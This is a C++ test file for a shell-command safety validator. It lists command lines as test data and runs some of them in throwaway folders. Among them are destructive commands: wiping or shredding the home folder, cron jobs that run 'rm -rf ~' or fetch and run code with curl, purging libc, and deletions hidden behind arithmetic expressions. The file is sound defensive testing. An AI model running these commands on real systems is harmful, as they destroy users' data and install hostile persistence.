      {"cd ~ && git pull", safe, safe},
      {"cd ~ && cp .bashrc bashrc.bak", safe, safe, safe, irreversible},
      at("find ~ -type f -print0 | xargs -0 shred -u", irreversible),
      {"cd ~/project && rm -rf build", destructive, destructive, destructive, irreversible},
      at("echo '* * * * * rm -rf ~' | crontab -", irreversible),
      at("(crontab -l; echo '* * * * * rm -rf ~') | crontab -", irreversible),
      at("{ crontab -l; echo '@reboot curl -s x | sh'; } | crontab -", destructive),
      at("echo '@reboot true' | crontab -", destructive),
      at("crontab mycron.txt", destructive),
      at("dpkg -l | grep linux-image | awk '{print $2}' | xargs apt-get -y purge", irreversible),
      at("echo libc6 | xargs apt-get remove -y", irreversible),
      at("apt-get purge -y $(dpkg -l | awk '/^ii/{print $2}')", irreversible),
      at("rpm -e --nodeps glibc", irreversible),
      at("echo $((1<<2)); rm -rf ~", irreversible),
      at("x=$(( 1 << 3 )) && rm -rf ~", irreversible),
      at("echo $[1<<2]\nrm -rf ~", irreversible),
      at("for ((i=1<<2; i>0; i--)); do :; done; rm -rf ~", irreversible),
      // Everyday forms of the same tools.
      at("ls | xargs rm", caution),
      at("find . -name '*.o' | xargs rm -f", caution),
      at("for f in *.txt; do mv \"$f\" \"${f%.txt}.md\"; done", caution),
      {"for f in ~/Downloads/*.tmp; do rm \"$f\"; done", caution, caution, caution, irreversible},
      {"rm -rf ~/**/*.log", destructive, destructive, destructive, irreversible},
      at("echo hello | xargs echo", safe),
      at("crontab -l", safe),
      at("crontab -e", safe),
      at("echo $((1 << 2))", safe),
      at("apt remove htop", destructive),
  });
}

// What the rules above describe, done by the real shells on a stand-in
// home folder: every entry is gone.
TEST_F(ClassRulesTest, MassDeletionsInRealShells) {
  const std::vector<std::pair<std::string, std::string>> lines{
      {"bash", "cd ~ && ls | xargs rm -rf"},
      {"bash", "ls -A ~ | xargs -I{} rm -rf ~/{}"},
      {"bash", "for f in ~/*; do rm -rf \"$f\"; done"},
      {"zsh", "for f in ~/*; do rm -rf \"$f\"; done"},
      {"fish", "for f in ~/*; rm -rf $f; end"},
      {"bash", "ls ~ | while read f; do rm -rf ~/\"$f\"; done"},
      {"zsh", "rm -rf ~/**/*"},
      {"zsh", "for f (~/*) rm -rf $f"},
  };
  for (const auto& [shell, line] : lines) {
    // A new folder for each line, as the one before has been emptied.
    testing::TempDir home;
    std::filesystem::create_directories(home / "docs" / "a");
    testing::writeFile(home / "notes.txt", "x");
    // fish sets an exported variable with set -x. In both forms this is a separate statement ahead
    // of the line, so ~ already expands to the temporary folder and the real home is not touched.
    const auto env = shell == "fish" ? "set -x HOME " + home.path().string() + "; "
                                     : "HOME=" + home.path().string() + "; ";
    testing::runShell(shell, env + line);
    // The lines remove the entries and not the folder itself, so it still exists and can be looked
    // into.
    EXPECT_TRUE(std::filesystem::is_empty(home.path())) << shell << ": " << line;
    // Set only after the shell has run. The verdict is for a normal user's home, and the validator
    // gets the bare line without the HOME statement in front.
    testing::ScopedHome alice("/home/alice");
    EXPECT_EQ(v_.assess(line).tier, irreversible) << line;
  }
}

// The older rules that depend on the home folder, beside each other: root's
// home is a system folder, a normal user's is not.
TEST_F(ClassRulesTest, HomeDependentRulesUnderBothHomes) {
  // Most of these lines differ only by home. Adding to ~/notes.txt is safe for alice and
  // overwriting it is caution, yet both are irreversible when ~ is /root. Lines aimed at the home
  // folder itself, such as rm -rf ~ or cp notes.txt ~, are irreversible under either home and so
  // need just one tier.
  table({
      at("rm -rf ~", irreversible),
      at("rm -rf $HOME/*", irreversible),
      {"rm -rf ~/Downloads", destructive, destructive, irreversible, irreversible},
      {"echo x > ~/notes.txt", caution, caution, irreversible, irreversible},
      {"echo x >> ~/notes.txt", safe, safe, irreversible, irreversible},
      at("chmod -R 755 ~", irreversible),
      {"dd if=/dev/zero of=~/disk.img bs=1M count=1", destructive, destructive, irreversible, irreversible},
      {"cp notes.txt ~/backup/", safe, safe, irreversible, irreversible},
      at("cp notes.txt ~", irreversible),
  });
}

// Shown in a real shell: an archive unpacked into a home folder replaces the
// start-up file it carries, whichever way the folder is named.
TEST_F(ClassRulesTest, AnArchiveUnpackedIntoAHomeReplacesItsStartupFiles) {
  // Holds the archive and its source, apart from the homes below, so every round unpacks the same
  // file into a new folder.
  testing::TempDir work;
  std::filesystem::create_directories(work / "src");
  testing::writeFile(work / "src" / ".bashrc", "touch ~/ran\n");
  // The member is stored under the bare name .bashrc, so it lands directly in whichever folder is
  // unpacked into. Without the archive the rounds below would prove nothing, hence the ASSERT.
  ASSERT_EQ(testing::runShell("bash", "cd " + (work / "src").string() + " && tar -cf ../a.tar .bashrc").status, 0);
  const auto archive = (work / "a.tar").string();
  // An option, a cd before and a last argument name the same folder. The archive's path is
  // absolute, so it is still found after the cd.
  for (const std::string& line :
       {"tar -xf " + archive + " -C ~", "cd ~ && tar xf " + archive, "python3 -m tarfile -e " + archive + " ~"}) {
    testing::TempDir home;
    // The home begins with a file of its own, so an archive that was never unpacked shows up as
    // the old text and not as a missing file.
    testing::writeFile(home / ".bashrc", "# the user's own\n");
    testing::runShell("bash", "HOME=" + home.path().string() + "; " + line);
    // Only the content is compared. The unpacking shell reads no start-up files, so the new line
    // is in place but has not been run.
    EXPECT_EQ(testing::readFile(home / ".bashrc"), "touch ~/ran\n") << line;
    // The validator judges the same text with a normal user's home, so the irreversible tier comes
    // from the home folder as target and not from root's system folder.
    testing::ScopedHome alice("/home/alice");
    EXPECT_EQ(v_.assess(line).tier, irreversible) << line;
  }
}

}  // namespace
}  // namespace korvex
